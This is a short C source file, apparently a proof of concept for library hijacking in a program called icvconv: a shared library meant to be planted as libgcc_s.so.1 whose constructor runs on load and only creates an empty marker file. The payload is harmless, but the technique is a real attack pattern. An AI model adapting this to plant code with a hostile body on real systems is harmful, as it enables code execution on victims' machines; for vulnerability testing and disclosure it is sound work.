/* A library that an attacker plants as libgcc_s.so.1 in a folder where
 * someone runs icvconv: loaded, it leaves a file named "planted-library-ran"
 * in the current folder. */
#include <stdio.h>

__attribute__((constructor)) static void announce(void) {
    FILE *f = fopen("planted-library-ran", "w");
    if (f != NULL)
        fclose(f);
}
